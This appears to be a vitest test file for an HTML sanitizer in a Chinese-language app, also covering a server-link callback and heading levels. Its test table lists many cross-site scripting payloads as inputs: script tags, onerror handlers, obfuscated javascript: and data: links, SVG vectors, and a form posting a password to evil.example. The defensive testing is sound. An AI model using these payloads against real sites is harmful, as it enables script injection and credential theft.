/*
 * Runs a table of server HTML samples through `sanitizeHtml` and judges each result twice: against
 * an exact expected string, and against general rules about which tags, attributes and addresses
 * may remain. Further groups follow a kept link from its sanitized markup through the
 * `openServerLink` callback to `window.open`, and check the levels given to headings. Importing
 * `sanitize` also registers that callback, which is why the tests can call it on `Callback`
 * without any setup of their own.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import { Callback } from './callback';
import { sanitizeHtml } from './sanitize';

/**
 * The markup expected for a kept web link. Results are compared as strings, so the attribute order
 * here has to match the order in which the sanitizer sets them, and `href` has to be given as it
 * is serialized, with `&amp;` for an ampersand.
 */
const LINK = (href: string, text: string) =>
  `<a role="link" class="ui-btn server-link" data-action="openServerLink" data-href="${href}">${text}</a>`;

// Server notes and protocols: every row is something a compromised or careless server could send.
const HOSTILE: [string, unknown, string][] = [
  ['a script block', '<p>须知</p><script>alert(1)</script>', '<p>须知</p>'],
  ['an event handler on a picture', '<img src="https://img.example/a.png" onerror="alert(1)">', '<img src="https://img.example/a.png">'],
  ['an event handler on text', '<p onclick="steal()">挂号须知</p>', '<p>挂号须知</p>'],
  ['a body with onload', '<body onload="alert(1)"><p>正文</p></body>', '<p>正文</p>'],
  [
    'a form posting a password away',
    '<form action="https://evil.example/steal" method="post"><p>请输入密码</p><input type="password" name="pwd"><button type="submit">登录</button></form>',
    '<p>请输入密码</p>登录',
  ],
  ['a select and a text area', '<select name="s"><option>一</option></select><textarea name="t">留言</textarea>', '一留言'],
  ['an image input with a form action', '<input type="image" src="https://img.example/a.png" formaction="https://evil.example">', ''],
  ['a style block restyling the app', '<style>body{display:none}.ui-header{display:none}</style><p>正文</p>', '<p>正文</p>'],
  ['a style attribute covering the screen', '<p style="position:fixed;inset:0;z-index:9999">盖住</p>', '<p>盖住</p>'],
  ['an id and a class of the app', '<div id="mainStage" class="ui-page ui-hidden">内容</div>', '<div>内容</div>'],
  ['a control naming an app handler', '<a class="ui-btn" data-action="doLogout">退出</a>', '退出'],
  [
    'every action attribute of the dispatcher',
    '<span class="ui-btn" data-action="showPage" data-rel="loginView" data-downAction="doLogout" data-upAction="doLogout" data-longTapAction="doLogout">登录</span>',
    '<span>登录</span>',
  ],
  ['a button naming an app handler', '<button class="ui-btn" data-action="doLogout">退出</button>', '退出'],
  ['a form hook of the app', '<p onsubmit="return formSubmitTransfer(\'doLogin\')">提交</p>', '<p>提交</p>'],
  ['a javascript: link', '<a href="javascript:alert(1)">链接</a>', '链接'],
  ['a javascript: link hidden by white space and case', '<a href=" JaVa&#x09;ScRiPt:alert(1)">链接</a>', '链接'],
  ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">链接</a>', '链接'],
  ['a relative link', '<a href="/mobile/more/notice/2">下一页</a>', '下一页'],
  ['a protocol-relative link', '<a href="//evil.example/x">链接</a>', '链接'],
  ['a telephone link', '<a href="tel:10086">电话</a>', '电话'],
  [
    'a web link with a target, a ping and a handler',
    '<a href="https://www.example.org/guide?a=1&amp;b=2" target="_blank" ping="https://track.example" onclick="alert(1)">指南</a>',
    LINK('https://www.example.org/guide?a=1&amp;b=2', '指南'),
  ],
  ['a plain http link in capitals', '<a href="HTTP://EXAMPLE.ORG">官网</a>', LINK('http://example.org/', '官网')],
  ['a frame', '<iframe src="https://evil.example"></iframe><p>后</p>', '<p>后</p>'],
  ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', ''],
  ['a picture from a script address', '<img src="javascript:alert(1)">', '<img>'],
  ['a picture from a relative address', '<img src="x" onerror="alert(1)">', '<img>'],
  ['a picture from a data: page', '<img src="data:text/html;base64,PHNjcmlwdD4=">', '<img>'],
  ['a picture with a source set', '<img srcset="https://evil.example/1.png 1x" src="https://img.example/a.png">', '<img src="https://img.example/a.png">'],
  ['a picture clobbering a page function', '<img name="payCallBck" src="https://img.example/a.png">', '<img src="https://img.example/a.png">'],
  ['an SVG with a script and a link', '<svg><script>alert(1)</script><a href="javascript:alert(1)"><text>点</text></a></svg>', ''],
  ['an SVG with onload', '<svg onload="alert(1)"><circle r="5"></circle></svg><p>后</p>', '<p>后</p>'],
  ['MathML with a script link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ''],
  ['a template holding a handler', '<template><img src="x" onerror="alert(1)"></template>', ''],
  ['a redirect, a stylesheet and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/">', ''],
  [
    'a table with background pictures and colours',
    '<table background="https://evil.example/x.png"><tr><td style="color:red" bgcolor="red" colspan="2">一</td></tr></table>',
    '<table><tbody><tr><td colspan="2">一</td></tr></tbody></table>',
  ],
  ['addresses on elements that do not load them', '<p src="https://evil.example/a.png" href="https://evil.example">文字</p>', '<p>文字</p>'],
  ['unclosed tags', '<p><b>未闭合<i>标签', '<p><b>未闭合<i>标签</i></b></p>'],
  ['a handler split by broken markup', '<img src="https://img.example/a.png"/onerror=alert(1)>', '<img src="https://img.example/a.png">'],
  ['a comment hiding a picture', '<!--<img src=x onerror=alert(1)>--><p>正文</p>', '<p>正文</p>'],
  ['nested quotes breaking out of a title', '<p title="&quot;><img src=x onerror=alert(1)>">文字</p>', '<p title="&quot;&gt;&lt;img src=x onerror=alert(1)&gt;">文字</p>'],
  ['ordinary formatting stays', '<h3>就诊</h3><p><b>挂号</b>后<em>准时</em>到诊<br></p><ul><li>一</li></ul>', '<h3 aria-level="2">就诊</h3><p><b>挂号</b>后<em>准时</em>到诊<br></p><ul><li>一</li></ul>'],
  ['a data: picture stays', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图">', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图">'],
  ['no value', undefined, ''],
  ['null', null, ''],
  ['a number', 42, '42'],
];

// What may be left in the output, whatever came in.
const TAGS_LEFT = /^(A|ABBR|B|BLOCKQUOTE|BR|CAPTION|CENTER|CITE|CODE|COL|COLGROUP|DD|DEL|DIV|DL|DT|EM|FIGCAPTION|FIGURE|H[1-6]|HR|I|IMG|INS|KBD|LI|MARK|OL|P|PRE|Q|S|SMALL|SPAN|STRIKE|STRONG|SUB|SUP|TABLE|TBODY|TD|TFOOT|TH|THEAD|TR|TT|U|UL)$/;

/**
 * Lists whatever in the output breaks the general rules, as readable strings, so that a failing
 * row shows what was left. It knows nothing of the expected column, so it also catches a row whose
 * expected string itself lets something through.
 */
function leftovers(html: string): string[] {
  const box = document.createElement('div');
  // The string is parsed again because callers put it into a page as markup; what counts is the
  // elements it turns into there, not how the text looks.
  box.innerHTML = html;
  const found: string[] = [];
  for (const el of box.querySelectorAll('*')) {
    // HTML elements report their tag name in capitals, and SVG or MathML elements in their own
    // lower case, so the capitals-only pattern rejects those too.
    if (!TAGS_LEFT.test(el.tagName)) found.push('<' + el.tagName + '>');
    // Only a link carrying the app's own action may have `role`, `class`, `data-action` and
    // `data-href`; on any other element the last three are reported.
    const link = el.tagName === 'A' && el.getAttribute('data-action') === 'openServerLink';
    for (const { name, value } of el.attributes) {
      const ours = link && ['role', 'class', 'data-action', 'data-href'].includes(name);
      // The first half of the pattern matches by prefix, so every `on...` and `data-...` name is
      // caught; the second half matches whole names only. `aria-level` passes, since the sanitizer
      // adds it to headings itself.
      if (!ours && (/^(on|data-)|^(id|class|style|name|href|srcset|action|formaction|target)$/.test(name))) found.push(name);
      // A picture without `src` passes: the sanitizer drops a refused address but keeps the `img`.
      if (name === 'src' && !/^(https?:|data:image\/)/i.test(value)) found.push('src=' + value);
      if (name === 'data-href' && !/^https?:\/\//.test(value)) found.push('data-href=' + value);
    }
  }
  return found;
}

describe('sanitizeHtml', () => {
  it.each(HOSTILE)('%s', (_case, input, expected) => {
    // The exact comparison also fixes what happens to the text of removed elements: a dropped
    // button or refused link leaves its words behind, while a script, style or template goes with
    // its content. The HTML parser has its say as well, which is why the table row gains a `tbody`
    // and the unclosed tags come back closed.
    expect(sanitizeHtml(input)).toBe(expected);
  });

  it.each(HOSTILE)('%s leaves nothing that acts', (_case, input) => {
    expect(leftovers(sanitizeHtml(input))).toEqual([]);
  });
});

describe('a link from server text', () => {
  afterEach(() => {
    document.body.innerHTML = '';
  });

  // Puts sanitized HTML on the page and returns its link. The input must hold a web link: any
  // other address makes the sanitizer replace the link with its text, and setting the id would
  // then throw.
  function shown(html: string): HTMLElement {
    document.body.innerHTML = '<div class="notes-text">' + sanitizeHtml(html) + '</div>';
    const link = document.querySelector<HTMLElement>('.notes-text a')!;
    // The id is added afterwards because the sanitizer strips ids, and `openServerLink` finds its
    // element by id.
    link.id = 'serverLink1';
    return link;
  }

  it('opens in the system browser, never in the app page', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    shown('<a href="https://www.example.org/guide">指南</a>');
    Callback.openServerLink('serverLink1');
    // The handler does not wait for `openSystemBrowser`, so the call to `window.open` may come
    // after it has returned.
    await vi.waitFor(() => expect(open).toHaveBeenCalledWith('https://www.example.org/guide', '_blank', 'noopener'));
  });

  it.each([
    ['an address put on the element after it was shown', 'javascript:alert(1)'],
    ['no address at all', ''],
  ])('opens nothing for %s', async (_case, href) => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    // The address is swapped after sanitizing, so the sanitizer's own check can't help here. The
    // empty value stops in the handler, which only tests that there is an address; the
    // `javascript:` one is passed on, and `openSystemBrowser` has to refuse it.
    shown('<a href="https://www.example.org/guide">指南</a>').setAttribute('data-href', href);
    Callback.openServerLink('serverLink1');
    // An id with no element gives no address, and the handler must return quietly instead of
    // throwing.
    Callback.openServerLink('no-such-element');
    // A call that should not happen can't be waited for, so this leaves time for a late one before
    // the check.
    await new Promise((done) => setTimeout(done, 20));
    expect(open).not.toHaveBeenCalled();
  });
});

describe('headings of server text', () => {
  it.each([
    ['a lone h3', '<h3>须知</h3><p>正文</p>', '<h3 aria-level="2">须知</h3><p>正文</p>'],
    ['an h1 competing with the page title', '<h1>关于</h1><h2>历史</h2>', '<h1 aria-level="2">关于</h1><h2 aria-level="3">历史</h2>'],
    ['levels with gaps', '<h2>甲</h2><h5>乙</h5><h3>丙</h3>', '<h2>甲</h2><h5 aria-level="4">乙</h5><h3>丙</h3>'],
    ['a server level attribute, which never survives', '<h4 aria-level="1">甲</h4>', '<h4 aria-level="2">甲</h4>'],
  ])('%s follows the page title from level 2 on', (_case, input, expected) => {
    // Levels come from the rank of each distinct tag, not from its number. With h2, h5 and h3 the
    // sorted levels are 2, 3 and 5, so h5 has index 2 and is read as level 4, while h2 and h3
    // already match their ranks and get no attribute.
    expect(sanitizeHtml(input)).toBe(expected);
  });
});
